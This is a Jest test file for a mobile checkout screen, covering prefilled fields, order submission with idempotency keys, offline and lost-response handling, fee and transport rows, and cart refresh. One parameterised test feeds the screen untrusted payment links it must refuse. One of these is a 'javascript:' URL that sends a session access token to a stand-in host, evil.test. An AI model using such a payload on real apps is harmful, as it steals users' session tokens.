/*
 * Renders the checkout screen against mocked cart and checkout endpoints, a fake router and a
 * mocked browser opener, and checks what the buyer sees, what is sent and where the app goes next.
 * A typical test arranges the cart answer and the signed-in user, renders, waits for the total
 * line as the sign that the cart is in, then fills the fields and presses the confirm button.
 * Results are read from the mocks' calls, the last alert and, where a test brings its own client,
 * the query cache. Arranging comes before rendering, because the screen asks for the cart when it
 * mounts.
 */
import { onlineManager } from '@tanstack/react-query';
import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';
import { Text } from 'react-native';

import { cartApi } from '@/api/cart';
import { checkoutApi } from '@/api/checkout';
import { ServiceError } from '@/api/errors';
import type { Cart } from '@/api/types';
import { CheckoutScreen } from '@/components/orders/CheckoutScreen';
import { useCart } from '@/queries/cart';
import { openInBrowser } from '@/platform/urlOpener';
import { keys } from '@/queries/keys';
import { useAuthStore } from '@/stores/auth';
import { paymentNoteFor } from '@/stores/paymentNote';

import { createTestQueryClient, lastAlert, renderWithQuery } from './helpers';
import { mockRouter } from '@/tests/fakes/router';

// Jest hoists these mock calls above the imports, so a factory can't use an imported binding and
// fetches its fake with requireActual. The tests read the navigation calls through mockRouter from
// that same fake module.
jest.mock('expo-router', () => jest.requireActual('@/tests/fakes/router').routerModule);
jest.mock('@/api/cart', () =>
  jest.requireActual('@/tests/fakes/endpoints').fakeEndpoints('@/api/cart'),
);
jest.mock('@/api/checkout', () =>
  jest.requireActual('@/tests/fakes/endpoints').fakeEndpoints('@/api/checkout'),
);
jest.mock('@/platform/urlOpener', () => ({ openInBrowser: jest.fn() }));

const getCart = jest.mocked(cartApi.getCart);
const checkout = jest.mocked(checkoutApi.checkout);
const opener = jest.mocked(openInBrowser);

/**
 * The figures add up on purpose: 30000 of goods plus a 5000 fee gives the 35000 total. A test that
 * changes one amount has to keep that sum.
 */
const cart: Cart = {
  count: 3,
  subtotal: 30000,
  total: 35000,
  fees: [{ name: 'Frais de service', amount: 5000 }],
  items: [{ key: 'a', product_id: 1, quantity: 3 }],
};

beforeEach(() => {
  // Reset drops implementations and queued one-time answers as well as calls, so an answer left
  // unused by one test can't reach the next. It also wipes the default cart, which is why that is
  // set again below.
  jest.resetAllMocks();
  mockRouter.replace.mockReset();
  // The store outlives a test, so a user replaced or removed by an earlier test is put back here.
  useAuthStore.setState({
    user: { id: 1, first_name: 'Awa', last_name: 'Diop', phone: '770000001' },
  });
  getCart.mockResolvedValue(cart);
});

// Busy, it is heard as "Confirmer la commande, en cours".
const confirmButton = () => screen.getByRole('button', { name: /^Confirmer la commande/ });

describe('checkout', () => {
  it('prefills the phone, needs the address, and places the order in the right order of steps', async () => {
    // One list is filled from several mocks, because separate call counts would not show which
    // step came before another.
    const steps: string[] = [];
    const client = createTestQueryClient();
    client.setQueryData(keys.orders(), { pages: [], pageParams: [] });
    // The spy still calls the real method, so the invalidation takes effect as well as being
    // recorded.
    const invalidate = jest.spyOn(client, 'invalidateQueries');
    // The real resolver is stored here when the opener mock runs. Calling it before then would hit
    // this empty function and leave the browser open for good.
    let closeBrowser: () => void = () => undefined;
    // The cache is inspected before the await, so the steps describe its state at the moment the
    // page opens. The promise then stays pending until the test closes the browser.
    opener.mockImplementation(async (url) => {
      steps.push(`open ${url}`);
      steps.push(`cart cached: ${client.getQueryData(keys.cart()) !== undefined}`);
      steps.push(`orders invalidated: ${invalidate.mock.calls.length > 0}`);
      await new Promise<void>((r) => (closeBrowser = r));
      steps.push('browser closed');
    });
    mockRouter.replace.mockImplementation(() => steps.push('replace'));
    checkout.mockResolvedValue({
      order_id: 42,
      payment_url: 'http://127.0.0.1:8787/dev/pay/42?t=a',
      payment_note: 'Réf & code 7',
    });

    await renderWithQuery(<CheckoutScreen />, { client });
    expect(await screen.findByText('Total à payer')).toBeTruthy();
    // With a string pattern, replace changes the first match only: the thousands separator becomes
    // U+202F while the space before FCFA stays plain.
    expect(screen.getByText('35 000 FCFA'.replace(' ', '\u202f'))).toBeTruthy();
    expect(screen.getByLabelText('Numéro Mobile Money').props.value).toBe('770000001');
    // The phone came from the profile, but this user has no address, and that alone keeps the
    // button disabled.
    expect(confirmButton()).toBeDisabled();
    // The payment choice is heard with what it shows under its title.
    expect(screen.getByRole('radio', { name: 'Wave, Paiement instantané' })).toBeChecked();

    // The surrounding spaces are typed deliberately: the request checked below carries the address
    // exactly as entered, untrimmed.
    await fireEvent.changeText(screen.getByLabelText('Adresse de livraison'), ' Médina, rue 6 ');
    await fireEvent.press(confirmButton());
    expect(screen.getByRole('button', { name: 'Confirmer la commande, en cours' })).toBeTruthy();
    // A second tap while the first submission is still running. It must not send another order,
    // which the count of one below confirms.
    await fireEvent.press(confirmButton());
    await waitFor(() => expect(opener).toHaveBeenCalled());
    expect(checkout).toHaveBeenCalledTimes(1);
    // The second argument is the submission key: "chk-", a run of lowercase letters and digits, a
    // hyphen, then exactly 20 more such characters. The tests further down compare this key
    // between attempts.
    expect(checkout).toHaveBeenCalledWith(
      {
        phone: '770000001',
        address: ' Médina, rue 6 ',
        payment_method: 'b2b-unitechpay-wave',
        first_name: 'Awa',
        last_name: 'Diop',
      },
      expect.stringMatching(/^chk-[a-z0-9]+-[a-z0-9]{20}$/),
    );
    // The browser is still open here, so the confirmation has to wait for it.
    expect(mockRouter.replace).not.toHaveBeenCalled();
    // Closing the browser lets the screen's pending work continue, so it runs inside act to have
    // the resulting updates applied before the next check.
    await act(async () => closeBrowser());
    await waitFor(() => expect(mockRouter.replace).toHaveBeenCalled());
    // The cart leaves the cache and the orders are invalidated before the payment page opens. If
    // that waited for the browser to close, old data would remain for as long as the buyer stays
    // on that page.
    expect(steps).toEqual([
      'open http://127.0.0.1:8787/dev/pay/42?t=a',
      'cart cached: false',
      'orders invalidated: true',
      'browser closed',
      'replace',
    ]);
    expect(invalidate).toHaveBeenCalledWith({ queryKey: keys.orders() });
    // The note names the paying number: it goes to the confirmation in memory, not in the address.
    expect(mockRouter.replace).toHaveBeenCalledWith({
      pathname: '/order-confirmation',
      params: { id: '42' },
    });
    // The note is looked up by account and order together, with the order id as a string although
    // the service answered with the number 42. The accent and the ampersand come back unescaped.
    expect(paymentNoteFor(1, '42')).toBe('Réf & code 7');
    // The emptied cart does not send the screen back while the payment page is open.
    expect(mockRouter.back).not.toHaveBeenCalled();
  });

  // Columns are the title, the field's label, what is typed before the profile arrives and the
  // value expected afterwards. For example, 781112233 typed early survives a profile holding
  // 770000001, while an empty field takes the profile's number.
  it.each([
    [
      'an empty field takes the phone of a profile that arrives late',
      'Numéro Mobile Money',
      '',
      '770000001',
    ],
    ['a phone typed meanwhile is kept', 'Numéro Mobile Money', '781112233', '781112233'],
    [
      'an empty field takes the address of the profile',
      'Adresse de livraison',
      '',
      'Sicap Liberté 6, villa 12',
    ],
    [
      'an address typed meanwhile is kept',
      'Adresse de livraison',
      'Médina, rue 6',
      'Médina, rue 6',
    ],
  ])('%s', async (_, label, typed, expected) => {
    // No user at first stands for a profile that has not loaded yet.
    useAuthStore.setState({ user: null });
    await renderWithQuery(<CheckoutScreen />);
    // A function, so that the field is looked up again after the profile has caused a new render.
    const field = () => screen.getByLabelText(label);
    await screen.findByText('Total à payer');
    // An empty string is falsy, so those rows leave the field untouched instead of sending an
    // empty change.
    if (typed) await fireEvent.changeText(field(), typed);
    await act(async () => {
      useAuthStore.setState({
        user: {
          id: 1,
          first_name: 'Awa',
          phone: '770000001',
          address: 'Sicap Liberté 6, villa 12',
        },
      });
    });
    expect(field().props.value).toBe(expected);
  });

  // What was typed must outlive the mounted screen, but stay tied to one account and end with the
  // order. These tests unmount and render again to tell a kept value from a fresh prefill.
  describe('what the buyer typed', () => {
    const typePhoneAndAddress = async () => {
      await screen.findByText('Total à payer');
      await fireEvent.changeText(screen.getByLabelText('Numéro Mobile Money'), '771112233');
      await fireEvent.changeText(screen.getByLabelText('Adresse de livraison'), 'Médina, rue 6');
    };
    const phoneField = () => screen.getByLabelText('Numéro Mobile Money');

    it('comes back for the same account after the screen is closed (a reload, an ended session)', async () => {
      const first = await renderWithQuery(<CheckoutScreen />);
      await typePhoneAndAddress();
      await first.unmount();
      await renderWithQuery(<CheckoutScreen />);
      await screen.findByText('Total à payer');
      // The profile holds 770000001, so seeing 771112233 proves that the kept value wins over the
      // prefill.
      expect(phoneField().props.value).toBe('771112233');
      expect(screen.getByLabelText('Adresse de livraison').props.value).toBe('Médina, rue 6');
      expect(screen.getByText('📱 Paiement Wave demandé au 771112233')).toBeTruthy();
    });

    it('never reaches another account, which sees which number its payment goes to', async () => {
      const first = await renderWithQuery(<CheckoutScreen />);
      await typePhoneAndAddress();
      await first.unmount();
      // The second account has a phone but no address. The phone field must show its own number,
      // and an empty address field shows that nothing typed by account 1 was carried over.
      useAuthStore.setState({ user: { id: 2, phone: '770000002' } });
      await renderWithQuery(<CheckoutScreen />);
      await screen.findByText('Total à payer');
      expect(phoneField().props.value).toBe('770000002');
      expect(screen.getByLabelText('Adresse de livraison').props.value).toBe('');
      expect(screen.getByText('📱 Paiement Wave demandé au 770000002')).toBeTruthy();
    });

    it('is dropped once the order is placed', async () => {
      // Without a payment_url no browser step takes place, and the submission ends directly in the
      // replace awaited below.
      checkout.mockResolvedValue({ order_id: 9 });
      const first = await renderWithQuery(<CheckoutScreen />);
      await typePhoneAndAddress();
      await fireEvent.press(confirmButton());
      await waitFor(() => expect(mockRouter.replace).toHaveBeenCalled());
      await first.unmount();
      await renderWithQuery(<CheckoutScreen />);
      await screen.findByText('Total à payer');
      // Back to the profile's number: had the typed values been kept after the order, this would
      // still read 771112233.
      expect(phoneField().props.value).toBe('770000001');
    });
  });

  it('a pickup cart asks no delivery address and sends where the order is collected', async () => {
    // A local cart with pickup replaces the address field by the collection point, so the button
    // works with nothing typed. The address sent is the prefix "Retrait sur place : " followed by
    // local_pickup_address.
    getCart.mockResolvedValue({
      ...cart,
      freight_profile: 'local',
      local_delivery_type: 'pickup',
      local_pickup_address: 'Marché Sandaga, boutique 12',
    });
    checkout.mockResolvedValue({ order_id: 9 });
    await renderWithQuery(<CheckoutScreen />);
    await screen.findByText('Total à payer');
    expect(screen.queryByLabelText('Adresse de livraison')).toBeNull();
    await fireEvent.press(confirmButton());
    await waitFor(() => expect(checkout).toHaveBeenCalled());
    expect(checkout.mock.calls[0][0]).toMatchObject({
      phone: '770000001',
      address: 'Retrait sur place : Marché Sandaga, boutique 12',
    });
  });

  it('sends nothing offline, and says that no order left', async () => {
    await renderWithQuery(<CheckoutScreen />);
    await screen.findByText('Total à payer');
    await fireEvent.changeText(screen.getByLabelText('Adresse de livraison'), 'Plateau');
    // The online flag belongs to a manager shared by all query clients, hence the finally: if the
    // press threw while offline, later tests would run with their requests paused.
    onlineManager.setOnline(false);
    try {
      await fireEvent.press(confirmButton());
    } finally {
      onlineManager.setOnline(true);
    }
    // TanStack Query by default pauses a mutation started offline and can resume it later. Here
    // the buyer is told at once that nothing was sent, so no order may be left waiting.
    expect(checkout).not.toHaveBeenCalled();
    expect(lastAlert()).toMatchObject({
      title: 'Pas de connexion — réessayez',
      message: "Aucune commande n'a été envoyée.",
    });
    // The "perhaps recorded" notice is for requests whose answer was lost. Offline, the request
    // did not leave, so there is no such doubt.
    expect(screen.queryByText(/peut-être enregistrée/)).toBeNull();
  });

  it('opens with the profile’s address in the field', async () => {
    useAuthStore.setState({ user: { id: 1, phone: '770000001', address: 'Rue 10, Dakar' } });
    await renderWithQuery(<CheckoutScreen />);
    await screen.findByText('Total à payer');
    expect(screen.getByLabelText('Adresse de livraison').props.value).toBe('Rue 10, Dakar');
    // A prefilled address counts like a typed one: the button is enabled without any input.
    expect(confirmButton()).toBeEnabled();
  });

  it('lists the transport paid now, so that the rows add up to the total', async () => {
    // The rows add up as 15600 for the goods, 500 for the fee and 43200 for air transport, which
    // makes 59300. Without the transport row the buyer would see 16100 against a total of 59300.
    getCart.mockResolvedValue({
      ...cart,
      count: 24,
      subtotal: 15600,
      fees: [{ name: 'Frais de service', amount: 500 }],
      air_cost: 43200,
      freight_profile: 'air',
      total: 59300,
    });
    await renderWithQuery(<CheckoutScreen />);
    expect(await screen.findByText('Articles (24)')).toBeTruthy();
    expect(screen.getByText('Transport aérien (estimation)')).toBeTruthy();
    expect(screen.getByText('43\u202f200 FCFA')).toBeTruthy();
    expect(screen.getByText('59\u202f300 FCFA')).toBeTruthy();
  });

  it('shows a fee below zero as a reduction, and the rows still add up', async () => {
    // Here 20000 less 1500 gives 18500. The negative fee loses its own name, is listed as a
    // reduction and takes the minus sign U+2212.
    getCart.mockResolvedValue({
      ...cart,
      subtotal: 20000,
      fees: [{ name: 'Frais de service', amount: -1500 }],
      total: 18500,
    });
    await renderWithQuery(<CheckoutScreen />);
    expect(await screen.findByText('Réduction')).toBeTruthy();
    expect(screen.getByText('\u22121\u202f500 FCFA')).toBeTruthy();
    expect(screen.getByText('18\u202f500 FCFA')).toBeTruthy();
    expect(screen.queryByText('Frais de service')).toBeNull();
    // This pattern uses the ordinary hyphen, and its dot accepts any single separator, so it would
    // catch the amount printed with the wrong sign.
    expect(screen.queryByText(/-1.500/)).toBeNull();
  });

  it('goes straight to the confirmation without a payment page', async () => {
    // A profile with nothing but an id leaves the phone empty, so both fields have to be filled by
    // hand.
    useAuthStore.setState({ user: { id: 1 } });
    checkout.mockResolvedValue({ order_id: 9 });
    await renderWithQuery(<CheckoutScreen />);
    await screen.findByText('Total à payer');
    expect(screen.getByLabelText('Numéro Mobile Money').props.value).toBe('');
    await fireEvent.changeText(screen.getByLabelText('Numéro Mobile Money'), '771112233');
    await fireEvent.changeText(screen.getByLabelText('Adresse de livraison'), 'Plateau');
    await fireEvent.press(confirmButton());
    await waitFor(() =>
      expect(mockRouter.replace).toHaveBeenCalledWith({
        pathname: '/order-confirmation',
        params: { id: '9' },
      }),
    );
    expect(opener).not.toHaveBeenCalled();
    // The key has to be absent, not merely undefined: toHaveProperty also finds a property whose
    // value is undefined.
    expect(checkout.mock.calls[0][0]).not.toHaveProperty('first_name');
  });

  // Three kinds of link that must not open: a script scheme, an https page on a foreign host and
  // another app's scheme. The order already exists by then, so the buyer is still taken to its
  // confirmation after the alert.
  it.each([
    'javascript:fetch("https://evil.test/?"+sessionStorage.velkoro_access_token)',
    'https://evil.test/pay/42',
    'wave://pay/42',
  ])('opens no payment link it does not trust (%s), says so, and shows the order', async (url) => {
    checkout.mockResolvedValue({ order_id: 42, payment_url: url });
    await renderWithQuery(<CheckoutScreen />);
    await screen.findByText('Total à payer');
    await fireEvent.changeText(screen.getByLabelText('Adresse de livraison'), 'Plateau');
    await fireEvent.press(confirmButton());
    await waitFor(() => expect(mockRouter.replace).toHaveBeenCalled());
    expect(opener).not.toHaveBeenCalled();
    expect(lastAlert()?.title).toBe('Lien de paiement refusé');
    expect(mockRouter.replace.mock.calls[0][0]).toMatchObject({ params: { id: '42' } });
  });

  it('keeps the form and the cart on a refusal, and lets the buyer try again', async () => {
    const client = createTestQueryClient();
    // The two rejections are used up in order, one per tap. The first carries a message from the
    // service, which is shown as it is; the second has none and falls back to the general wording.
    checkout.mockRejectedValueOnce(
      new ServiceError({ status: 400, body: { message: 'Zone de livraison manquante.' } }),
    );
    checkout.mockRejectedValueOnce(new ServiceError({ status: 500 }));
    await renderWithQuery(<CheckoutScreen />, { client });
    await screen.findByText('Total à payer');
    await fireEvent.changeText(screen.getByLabelText('Adresse de livraison'), 'Plateau');
    await fireEvent.press(confirmButton());
    await waitFor(() => expect(lastAlert()?.message).toBe('Zone de livraison manquante.'));
    expect(lastAlert()?.title).toBe('Erreur');
    expect(screen.getByLabelText('Adresse de livraison').props.value).toBe('Plateau');
    // The cart leaves the cache on success only. After a refusal the form still needs it for the
    // next attempt.
    expect(client.getQueryData(keys.cart())).toEqual(cart);
    await fireEvent.press(confirmButton());
    await waitFor(() => expect(lastAlert()?.message).toBe('Erreur lors de la commande.'));
    expect(checkout).toHaveBeenCalledTimes(2);
    // A refused submission is over: the next tap is a new one, with a new key.
    expect(checkout.mock.calls[1][1]).not.toBe(checkout.mock.calls[0][1]);
    expect(mockRouter.replace).not.toHaveBeenCalled();
  });

  // In these three cases the service may have taken the order although the app has no usable
  // answer, even with status 200 when the body can't be read. Retrying with a new key would make
  // one purchase look like two.
  it.each([
    ['no answer', new ServiceError({ kind: 'network' })],
    ['a time-out', new ServiceError({ kind: 'timeout' })],
    ['an answer that cannot be read', new ServiceError({ status: 200, kind: 'decode' })],
  ])('after %s, says the order may be placed and retries with the same key', async (_w, err) => {
    const client = createTestQueryClient();
    client.setQueryData(keys.orders(), { pages: [], pageParams: [] });
    checkout.mockRejectedValueOnce(err);
    checkout.mockResolvedValueOnce({ order_id: 77 });
    await renderWithQuery(<CheckoutScreen />, { client });
    await screen.findByText('Total à payer');
    await fireEvent.changeText(screen.getByLabelText('Adresse de livraison'), 'Plateau');
    await fireEvent.press(confirmButton());

    expect(await screen.findByText('⚠️ Commande peut-être enregistrée')).toBeTruthy();
    // The doubt is shown in the screen itself, beside the retry button, and not in an alert that
    // would be gone once closed.
    expect(lastAlert()).toBeUndefined();
    // The list is marked stale because it may now lack an order that was placed.
    expect(client.getQueryState(keys.orders())?.isInvalidated).toBe(true);
    // The screen stays, with what was ordered.
    expect(screen.getByText('Total à payer')).toBeTruthy();
    expect(mockRouter.back).not.toHaveBeenCalled();
    await fireEvent.press(screen.getByRole('button', { name: 'Voir mes commandes' }));
    expect(mockRouter.replace).toHaveBeenCalledWith('/(tabs)/orders');
    // Forgets the visit to the orders, so that the next check on replace can be met by the retry
    // alone. The fake router does not navigate, which is why the screen is still there to press.
    mockRouter.replace.mockClear();

    await fireEvent.press(screen.getByRole('button', { name: 'Réessayer' }));
    await waitFor(() =>
      expect(mockRouter.replace).toHaveBeenCalledWith({
        pathname: '/order-confirmation',
        params: { id: '77' },
      }),
    );
    expect(checkout).toHaveBeenCalledTimes(2);
    expect(checkout.mock.calls[1][1]).toBe(checkout.mock.calls[0][1]);
  });

  it.each([
    // what came back, the buyer's orders before the tap and after it, where the buyer goes
    ['a 504 after the order was placed', new ServiceError({ status: 504 }), [5], [77, 5], 'placed'],
    ['no answer, the order placed', new ServiceError({ kind: 'network' }), [], [77], 'placed'],
    ['a 502 before any order', new ServiceError({ status: 502 }), [5], [5], 'unsure'],
    ['a 503, the orders unreadable', new ServiceError({ status: 503 }), [5], null, 'unsure'],
  ])('%s: settled by the orders', async (_w, err, before, after, outcome) => {
    const orders = jest.mocked(checkoutApi.getOrders);
    orders.mockImplementation(async () => {
      // The number of checkout calls tells whether the list is being read before or after the tap.
      // With 5 before and 77, 5 after, 77 is the new id and is taken as the order just placed;
      // with 5 both times nothing is proved. An older order must not be mistaken for the new one.
      const ids = checkout.mock.calls.length === 0 ? before : after;
      // A null row stands for a list that can't be read after the tap, which leaves the outcome
      // unsure.
      if (ids === null) throw new ServiceError({ kind: 'network' });
      return { data: ids.map((id) => ({ id })) };
    });
    // The lost answer would have carried the payment link, so the link for the order that was
    // found is asked for separately.
    jest
      .mocked(checkoutApi.retryPayment)
      .mockResolvedValue({ payment_url: 'http://127.0.0.1:8787/dev/pay/77?t=b' });
    checkout.mockRejectedValueOnce(err);
    await renderWithQuery(<CheckoutScreen />);
    await screen.findByText('Total à payer');
    await fireEvent.changeText(screen.getByLabelText('Adresse de livraison'), 'Plateau');
    await fireEvent.press(confirmButton());
    if (outcome === 'placed') {
      // As if the service had answered: its payment page, then the confirmation.
      await waitFor(() =>
        expect(mockRouter.replace).toHaveBeenCalledWith({
          pathname: '/order-confirmation',
          params: { id: '77' },
        }),
      );
      expect(opener).toHaveBeenCalledWith('http://127.0.0.1:8787/dev/pay/77?t=b');
      expect(checkoutApi.retryPayment).toHaveBeenCalledWith(77);
    } else {
      expect(await screen.findByText('⚠️ Commande peut-être enregistrée')).toBeTruthy();
      expect(mockRouter.replace).not.toHaveBeenCalled();
    }
    // Settling the doubt reads the orders and must not submit a second time.
    expect(checkout).toHaveBeenCalledTimes(1);
    expect(lastAlert()).toBeUndefined();
  });

  it.each([
    ['is empty', () => getCart.mockResolvedValue({ count: 0, items: [{ key: 'x' }] })],
    ['fails to load', () => getCart.mockRejectedValue(new ServiceError({ status: 500 }))],
  ])('goes back at once when the cart %s', async (_what, arrange) => {
    arrange();
    await renderWithQuery(<CheckoutScreen />);
    // Exactly one call: going back twice would also close the screen underneath.
    await waitFor(() => expect(mockRouter.back).toHaveBeenCalledTimes(1));
    expect(screen.queryByText('Finaliser la commande')).toBeNull();
  });

  it('shows the cached cart at once and the fresh one when it arrives', async () => {
    const client = createTestQueryClient();
    client.setQueryData(keys.cart(), { ...cart, count: 2 });
    let answer: (c: Cart) => void = () => undefined;
    // The request is held open until the test answers it, so the cached cart can be observed on
    // its own.
    getCart.mockImplementation(() => new Promise((r) => (answer = r)));
    await renderWithQuery(<CheckoutScreen />, { client });
    // A direct lookup without waiting: the cached count of 2 has to be there on the first render,
    // while the request for the fresh cart is already running.
    expect(screen.getByText('Articles (2)')).toBeTruthy();
    expect(getCart).toHaveBeenCalledTimes(1);
    await act(async () => answer({ ...cart, count: 5 }));
    expect(await screen.findByText('Articles (5)')).toBeTruthy();
  });

  it('notes a local delivery without a zone and a transport paid on delivery', async () => {
    // Zones exist but none is chosen, which gives the first note. The deferred 4000 appears in the
    // second as an approximate amount due on delivery.
    getCart.mockResolvedValue({
      ...cart,
      freight_profile: 'local',
      local_delivery_type: 'delivery',
      local_zone: null,
      local_zones: [{ id: 'z1', label: 'Plateau' }],
      defer_transport: true,
      air_cost: 4000,
    });
    await renderWithQuery(<CheckoutScreen />);
    expect(await screen.findByText('🚚 Livraison : zone non choisie')).toBeTruthy();
    expect(
      screen.getByText('⚠️ Transport aérien (~4\u202f000 FCFA) payable à la livraison'),
    ).toBeTruthy();
  });

  it('reloads a cart screen still mounted under checkout once the order is placed', async () => {
    // Uses the same cart query as the checkout screen and in the same client, like a tab that
    // stays mounted underneath.
    function CartTab() {
      const cartQuery = useCart(true);
      return <Text>{`onglet panier : ${cartQuery.data?.count ?? '…'}`}</Text>;
    }
    checkout.mockResolvedValue({ order_id: 3 });
    await renderWithQuery(
      <>
        <CartTab />
        <CheckoutScreen />
      </>,
    );
    await screen.findByText('onglet panier : 3');
    // Changed only after the first load, so a count of 0 can come from a new request alone.
    // Removing the cached entry would not by itself make a mounted reader ask again.
    getCart.mockResolvedValue({ count: 0, items: [] });
    await fireEvent.changeText(screen.getByLabelText('Adresse de livraison'), 'Plateau');
    await fireEvent.press(confirmButton());
    expect(await screen.findByText('onglet panier : 0')).toBeTruthy();
    // An empty cart normally sends this screen back. Once the order is placed that rule must not
    // fire, or it would compete with the move to the confirmation.
    expect(mockRouter.back).not.toHaveBeenCalled();
  });
});
